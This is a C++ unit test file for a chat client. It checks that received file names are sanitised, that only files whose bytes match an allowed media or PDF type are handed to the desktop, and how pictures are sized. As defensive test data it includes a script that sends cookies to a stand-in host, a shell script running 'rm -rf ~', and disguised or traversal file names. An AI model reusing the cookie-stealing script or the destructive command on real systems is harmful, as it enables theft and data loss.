// Received files on their way to the desktop, and the sizes pictures are drawn at.

#include <gtest/gtest.h>

#include <fstream>

#include "bubbles/picture_sizes.hpp"
#include "bubbles/received_file.hpp"
#include "tirna/common/ascii_case.hpp"
#include "tirna/common/unicode_text.hpp"
#include "tirna/common/uuid.hpp"
#include "tirna/platform/ui/image.hpp"

namespace tirna::gui::bubbles_tests {
namespace {

namespace fs = std::filesystem;
using namespace std::string_literals;
namespace ui = platform::ui;

// Owns a folder for one test and deletes it with everything inside when it goes out of scope. The
// random name keeps tests running at the same time apart.
class TempFolder {
 public:
  TempFolder() : path_(fs::temp_directory_path() / ("tirna-received-" + common::Uuid::random_v4().to_string())) {
    fs::create_directories(path_);
  }
  ~TempFolder() { fs::remove_all(path_); }
  const fs::path& path() const { return path_; }
  fs::path write(const std::string& name, std::string_view bytes) const {
    // The stream is a temporary that closes at the end of this statement, so the bytes are written
    // out before the path is returned.
    std::ofstream(path_ / name, std::ios::binary).write(bytes.data(), std::streamsize(bytes.size()));
    return path_ / name;
  }

 private:
  fs::path path_;
};

TEST(ReceivedFile, SaveNamesLoseSeparatorsParentStepsControlsAndDisguises) {
  // Separators are dropped and the parts joined, so "a/b\c.txt" becomes "abc.txt". The control
  // character in the middle of ".U+0085./x" must not save the two dots from being removed as a
  // parent step. Marks that are invisible or turn the text direction go as well, which brings out
  // the real extension, and a name with nothing left becomes "file". Spaces and accents stay.
  const std::pair<std::string_view, std::string_view> cases[] = {
      {"report.pdf", "report.pdf"},          {"a/b\\c.txt", "abc.txt"},
      {"../../.bashrc", ".bashrc"},          {"..", "file"},
      {"...", "file"},                       {"re\x01port\n.pdf\x7F", "report.pdf"},
      {"", "file"},                          {"/", "file"},
      {"résumé 2.pdf", "résumé 2.pdf"},      {".\u0085./x", "x"},
      {"\u202Egpj.exe", "gpj.exe"},           {"report.pdf\u200B.desktop", "report.pdf.desktop"},
      {"\u2067a\u2069\u200F.\uFEFFsh", "a.sh"},
  };
  for (const auto& [name, saved] : cases) EXPECT_EQ(save_name(name), saved) << name;
}

TEST(ReceivedFile, ALongNameIsCutBetweenCharactersKeepingItsExtension) {
  std::string name;
  while (name.size() < 4000) name += "отчёт ";
  name += ".pdf";
  const std::string saved = save_name(name);
  // 255 bytes is the usual limit for one file name on Linux, and it counts bytes, not characters.
  EXPECT_LE(saved.size(), 255u);
  ASSERT_TRUE(saved.ends_with(".pdf")) << saved;
  // The last 4 bytes are ".pdf"; what precedes them must be an unchanged beginning of the name. A
  // cut inside a two-byte letter would still pass this, which is why the UTF-8 check follows.
  EXPECT_TRUE(name.starts_with(saved.substr(0, saved.size() - 4))) << saved;
  EXPECT_TRUE(common::is_valid_utf8(saved));
}

// Small real files of the kinds a viewer takes, as an encoder writes them.
std::string mp4_file() {
  // The s suffix keeps the zero bytes in the string. The literal is split after \x18 because the f
  // of "ftyp" is a hex digit and would be read as part of the escape.
  std::string ftyp = "\0\0\0\x18" "ftypisom\0\0\x02\0" "isommp41"s;
  // A box's size includes its own 8-byte header: 0x6C is 108, the header plus the 100 bytes
  // appended below.
  std::string mvhd = "\0\0\0\x6C" "mvhd"s;
  mvhd.append(100, '\0');
  // 0x74 is 116: 8 bytes of header plus the 108 bytes of the box inside.
  std::string moov = "\0\0\0\x74" "moov"s;
  return ftyp + moov + mvhd;
}

std::string mp3_file() {
  std::string file = "ID3\x04\0\0\0\0\0\0"s;
  for (int frame = 0; frame < 3; ++frame) {  // MPEG-1 Layer III, 128 kbit/s, 44.1 kHz: 417 bytes
    std::string bytes = "\xFF\xFB\x90\x64"s;
    // 144 × 128000 / 44100 is 417.9, rounded down; the next header must start exactly there for
    // the frames to follow one another.
    bytes.resize(417, '\0');
    file += bytes;
  }
  return file;
}

std::string pdf_file() {
  return "%PDF-1.4\n1 0 obj << /Type /Catalog /Pages 2 0 R >> endobj\n"
         "2 0 obj << /Type /Pages /Kids [] /Count 0 >> endobj\n"
         "trailer << /Root 1 0 R >>\n%%EOF\n";
}

std::string png_file(const TempFolder& folder) {
  const fs::path path = folder.path() / "picture.png";
  EXPECT_TRUE(ui::write_png({2, 2, std::vector<std::uint8_t>(16, 200)}, path));
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

std::string utf16(std::string_view ascii) {
  // The mark's bytes FF FE also begin with the eleven set bits that open an MPEG audio frame, so a
  // check of those bits alone would take this text for an MP3.
  std::string out = "\xFF\xFE"s;
  for (char c : ascii) out += std::string{c, '\0'};
  return out;
}

TEST(ReceivedFile, OnlyFilesTheDesktopTakesForTheirNamedKindAreHandedOn) {
  const TempFolder folder;
  const std::string page = "<html><script>fetch('https://x.example/?'+document.cookie)</script></html>";
  const std::string mp4 = mp4_file();
  struct Case {
    std::string bytes;
    std::string_view name;
    bool opens;
  };
  const Case cases[] = {
      {mp4, "clip.mp4", true},
      {mp4, "CLIP.MOV", true},
      {mp4, "../clip.m4v", true},
      {mp3_file(), "song.mp3", true},
      {png_file(folder), "a.png", true},
      {pdf_file(), "doc.pdf", true},
      {"\x1A\x45\xDF\xA3\x9F\x42\x86\x81\x01\x42\xF7\x81\x01\x42\xF2\x81\x04\x42\xF3\x81\x08\x42\x82\x84webm"s,
       "talk.webm", true},
      {"OggS\0\x02\0\0\0\0\0\0\0\0"s, "note.opus", true},
      // The desktop would give these to the browser or run them.
      {"#!/bftyp" + page, "clip.mp4", false},                                 // "ftyp" at 4, no box
      {"\0\0\0\x10" "ftypisom\0\0\0\0"s + page, "clip.mp4", false},  // a box, then a page
      {utf16(page), "song.mp3", false},                                      // a byte-order mark, no frame
      {"#!/bin/sh\nrm -rf ~\n", "clip.mp4", false},
      {mp4, "clip.desktop", false},  // the right bytes under a kind not allowed
      {mp4, "clip.sh", false},
      {mp4, "clip", false},
      {"\xFF\xD8\xFF\xE0rest", "a.png", false},  // a JPEG named PNG
      {"", "doc.pdf", false},
  };
  int n = 0;
  for (const Case& c : cases) {
    // The file on disk has no extension, so the kind can come only from the name passed along and
    // from the bytes.
    const fs::path local = folder.write("copy-" + std::to_string(n++), c.bytes);
    const auto copy = openable_copy(local, c.name);
    EXPECT_EQ(copy.has_value(), c.opens) << c.name << ", case " << n;
    if (!copy || !c.opens) continue;
    // "CLIP.MOV" must come back with ".mov".
    EXPECT_EQ(copy->extension(), common::ascii_lower(fs::path(c.name).extension().string()))
        << "the copy is named with the checked extension, so the desktop need not guess";
    // The copy is a second name for the same file, not a second set of bytes.
    EXPECT_TRUE(fs::equivalent(*copy, local));
  }
  EXPECT_FALSE(openable_copy(folder.path() / "missing", "clip.mp4"));
}

TEST(ReceivedFile, AHandedOnCopyGoesWhenItsDownloadIsRemoved) {
  const TempFolder folder;
  const fs::path first = folder.write("first", mp4_file());
  const auto copy = openable_copy(first, "clip.mp4");
  ASSERT_TRUE(copy);
  fs::remove(first);
  // The first copy has to be gone by the time this later call returns, so the check comes after
  // it.
  ASSERT_TRUE(openable_copy(folder.write("second", pdf_file()), "doc.pdf"));
  EXPECT_FALSE(fs::exists(*copy));
}

TEST(PictureSizes, PicturesShrinkStickersReachOneSixtyThumbnailsAtMostDouble) {
  // Pictures only shrink: 2000 × 500 in a width of 300 becomes 300 × 75. A sticker's longer side
  // becomes 160, or the width on offer if that is less. A thumbnail doubles until its longer side
  // reaches 240, so 100 × 50 becomes 200 × 100 while 480 × 240 is halved.
  const std::pair<ui::Vec2, ui::Vec2> cases[] = {
      {fitted_picture_size({2000, 500}, 300), {300, 75}},
      {fitted_picture_size({100, 50}, 300), {100, 50}},
      {sticker_size({100, 100}, 300), {160, 160}},
      {sticker_size({100, 100}, 120), {120, 120}},
      {sticker_size({320, 160}, 300), {160, 80}},
      {thumbnail_size({100, 50}), {200, 100}},
      {thumbnail_size({480, 240}), {240, 120}},
  };
  for (const auto& [got, expected] : cases) {
    EXPECT_NEAR(got.x, expected.x, 0.01f);
    EXPECT_NEAR(got.y, expected.y, 0.01f);
  }
}

TEST(PictureSizes, TheTextureLimitCutsTheDecodeLimitsBeforeAnyPixel) {
  const auto small_gpu = within_texture_limit(backend::kReceivedPictureLimits, 4096);
  EXPECT_EQ(small_gpu.max_side, 4096u);
  EXPECT_EQ(small_gpu.max_pixels, 4096ull * 4096);
  // A larger texture limit does not raise the picture's own limit of 8192.
  const auto large_gpu = within_texture_limit(backend::kReceivedPictureLimits, 16384);
  EXPECT_EQ(large_gpu.max_side, 8192u);
  EXPECT_EQ(large_gpu.max_pixels, 8192ull * 8192);
  // Even a texture side of 0 leaves the limit on bytes alone.
  EXPECT_EQ(within_texture_limit(backend::kReceivedThumbnailLimits, 0).max_bytes, 32'768u);
}

}  // namespace
}  // namespace tirna::gui::bubbles_tests
